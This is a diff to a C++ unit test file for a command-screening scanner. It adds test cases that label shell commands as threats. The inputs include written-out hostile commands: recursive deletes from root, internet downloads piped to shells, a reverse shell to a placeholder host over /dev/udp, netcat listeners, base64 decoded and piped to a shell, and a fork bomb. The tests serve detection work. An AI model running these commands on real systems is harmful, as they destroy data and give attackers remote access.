@@ -3,7 +3,6 @@
 
 #include <filesystem>
 #include <memory>
-#include <stdexcept>
 #include <string>
 #include <vector>
 
@@ -29,24 +28,25 @@ class FakeMemory : public SignatureMemory {
   std::string hash_label = "known-hash";
   std::string needle;  // content containing it answers content_label
   std::string content_label = "known-content";
-  bool throw_on_hash = false;
-  bool throw_on_content = false;
+  bool fail_on_hash = false;
+  bool fail_on_content = false;
   bool content_offered = true;
   std::vector<std::string> hash_queries;
   std::vector<std::string> content_queries;
 
-  std::optional<std::string> check_hash(std::string_view sha256) override {
+  Lookup check_hash(std::string_view sha256) override {
     hash_queries.emplace_back(sha256);
-    if (throw_on_hash) throw std::runtime_error("store unavailable");
-    if (!known_hash.empty() && sha256 == known_hash) return hash_label;
-    return std::nullopt;
+    if (fail_on_hash) return common::Error{"store unavailable"};
+    if (!known_hash.empty() && sha256 == known_hash) return std::optional<std::string>(hash_label);
+    return std::optional<std::string>();
   }
   bool offers_content_lookup() const override { return content_offered; }
-  std::optional<std::string> check_content(std::string_view text) override {
+  Lookup check_content(std::string_view text) override {
     content_queries.emplace_back(text);
-    if (throw_on_content) throw std::runtime_error("lookup failed");
-    if (!needle.empty() && text.find(needle) != std::string_view::npos) return content_label;
-    return std::nullopt;
+    if (fail_on_content) return common::Error{"lookup failed"};
+    if (!needle.empty() && text.find(needle) != std::string_view::npos)
+      return std::optional<std::string>(content_label);
+    return std::optional<std::string>();
   }
 };
 
@@ -87,6 +87,24 @@ TEST(CommandScreenTest, DangerousCommandTable) {
        {"Base64-decoded command piped to shell", "Obfuscated payload execution"}},
       {{"wget", "http://x/miner"}, {"Cryptocurrency miner download"}},
       {{"python3", "-c", "print('hello')"}, {}},
+      // Equivalent spellings give the same findings.
+      {{"rm", "-fr", "/"}, {"Recursive delete from root"}},
+      {{"rm", "-r", "-f", "/"}, {"Recursive delete from root"}},
+      {{"rm", "-rf", "--no-preserve-root", "/"}, {"Recursive delete from root"}},
+      {{"rm", "--recursive", "--force", "/"}, {"Recursive delete from root"}},
+      {{"rm", "-r", "/tmp"}, {}},
+      {{"rm", "-rf", "build", "/"}, {}},
+      {{"curl", "x", "|", "zsh"}, {pipe}},
+      {{"curl", "x", "|", "python3"}, {pipe}},
+      {{"curl", "x", "|", "python3", "-"}, {pipe}},
+      {{"wget", "-qO-", "x", "|", "sudo", "-E", "/bin/bash"}, {pipe}},
+      {{"curl", "x", "|", "python3", "-m", "json.tool"}, {}},
+      {{"curl", "x", "|", "jq", "."}, {}},
+      {{"sh", "-i", ">&", "/dev/udp/HOST/53", "0>&1"}, {"Bash TCP connection (reverse shell)", "Bash reverse shell"}},
+      {{"nc", "-nvlp", "4444"}, {"Netcat listener (reverse shell)"}},
+      {{"nc", "-v", "host", "80"}, {}},
+      {{"echo", "aGk=", "|", "base64", "--decode", "|", "zsh"},
+       {"Base64-decoded command piped to shell", "Obfuscated payload execution"}},
   };
   auto scanner = InputScanner::without_memory();
   for (const auto& c : cases) {
@@ -122,27 +140,41 @@ TEST(CommandScreenTest, MemoryFindingComesLastAndItsFailuresAreIgnored) {
   result = scanner.scan_command({"nc", "-l", "harmless-looking"});
   EXPECT_EQ(result.threats, (Findings{"Netcat listener (reverse shell)", "Known threat pattern: known-content"}));
 
-  memory->throw_on_content = true;
+  memory->fail_on_content = true;
   result = scanner.scan_command({"nc", "-l", "harmless-looking"});
   EXPECT_EQ(result.threats, Findings{"Netcat listener (reverse shell)"});
   EXPECT_TRUE(scanner.scan_command({"ls"}).is_safe());
 
-  memory->throw_on_content = false;
+  memory->fail_on_content = false;
   memory->content_offered = false;
   EXPECT_TRUE(scanner.scan_command({"harmless-looking"}).is_safe());
 }
 
 TEST(CommandScreenTest, HugeHostileCommandsAreScreened) {
   auto scanner = InputScanner::without_memory();
-  const std::size_t size = 10 * 1024 * 1024;
-  // Each filler is the first piece of a pattern whose later pieces never follow.
-  const std::vector<std::string> fillers = {"curl ", "python -c ", ":(){ |"};
-  for (const auto& filler : fillers) {
+  // Millions of partial matches: a search in quadratic time would not end, and one that gives
+  // up at its match limit would miss what comes at the very end.
+  const std::size_t size = 4 * 1024 * 1024;
+  // Each filler is the first piece of a pattern whose later pieces come only at the very end.
+  struct Hostile {
+    std::string filler;
+    std::string tail;
+    std::string finding;
+  };
+  const Hostile cases[] = {
+      {"curl ", "| sh", "Pipe from internet to shell"},
+      {"python -c ", "import socket", "Python socket (possible reverse shell)"},
+      {":(){ |", "& };:", "Fork bomb"},
+      {"rm -r ", "-f /", "Recursive delete from root"},
+      {"curl | sudo ", "zsh", "Pipe from internet to shell"},
+      {"nc -v ", "-l", "Netcat listener (reverse shell)"},
+  };
+  for (const auto& c : cases) {
     std::string text;
-    text.reserve(size + filler.size());
-    while (text.size() < size) text += filler;
-    const ScanResult result = scanner.scan_command({text});
-    EXPECT_EQ(result.file_type, "command") << filler;
+    text.reserve(size + c.filler.size() + c.tail.size());
+    while (text.size() < size) text += c.filler;
+    const ScanResult result = scanner.scan_command({text + c.tail});
+    EXPECT_EQ(result.threats, Findings{c.finding}) << c.filler;
   }
   std::string chained;
   while (chained.size() < size) chained += "curl x\n";
@@ -229,7 +261,7 @@ TEST_F(FileScreenTest, ErrorsReachTheCallerAfterCounting) {
   fs::create_directory(dir_ / "folder");
   EXPECT_FALSE(scanner_.scan_file((dir_ / "folder").string()).ok());
 
-  memory_->throw_on_hash = true;
+  memory_->fail_on_hash = true;
   EXPECT_FALSE(scanner_.scan_file(dir_.write("a.txt", "a").string()).ok());
   EXPECT_EQ(scanner_.total_scans(), 2);
   EXPECT_EQ(scanner_.total_blocked(), 0);
